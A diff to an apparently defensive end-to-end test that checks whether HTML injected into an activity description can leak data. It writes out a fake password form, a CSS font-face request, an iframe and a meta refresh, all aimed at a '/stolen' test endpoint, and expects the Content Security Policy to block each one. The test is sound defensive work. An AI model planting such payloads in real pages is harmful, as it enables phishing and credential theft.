@@ -172,10 +172,12 @@ it('filters the list, and says when nothing matches', async () => {
   await shown('ActivityItem.name').nth(3).waitFor();
 });
 
-it('blocks forms in a description, such as an e-mail, which could ask for a password', async () => {
+it('sends nothing that is typed into a description, such as an e-mail that asks for a password', async () => {
   const {url, requests} = stage.site;
   const form = `<form action="${url}/stolen"><input name="password"><button>Log in</button></form>`;
-  addCooking(`${form}<iframe src="${url}/stolen"></iframe>${'Long. '.repeat(100)}`);
+  const font = `<style>@font-face {font-family: k; src: url(${url}/stolen)} input {font-family: k !important}</style>`;
+  const otherPages = `<iframe src="${url}/stolen"></iframe><meta http-equiv="refresh" content="0; url=${url}/stolen">`;
+  addCooking(form + font + otherPages + 'Long. '.repeat(100));
   const page = await openActivities();
   await text('Cook for the choir').click();
   await stage.phone.rest();
@@ -188,8 +190,8 @@ it('blocks forms in a description, such as an e-mail, which could ask for a pass
   await phone.setContent(html!);
   await phone.getByRole('textbox').fill('secret');
   await phone.getByRole('button').click({noWaitAfter: true});
-  await until(() => refused.length === 2);
-  expect(refused).toEqual([expect.stringContaining('frame-src'), expect.stringContaining('form-action')]);
+  await until(() => refused.length === 3);
+  expect(refused).toEqual(['frame-src', 'font-src', 'form-action'].map((rule) => expect.stringContaining(rule)));
   expect(stage.phone.errors.splice(0)).toEqual([expect.stringContaining('frame-src')]);
   expect(requests.filter(({path}) => path === '/stolen')).toEqual([]);
 });
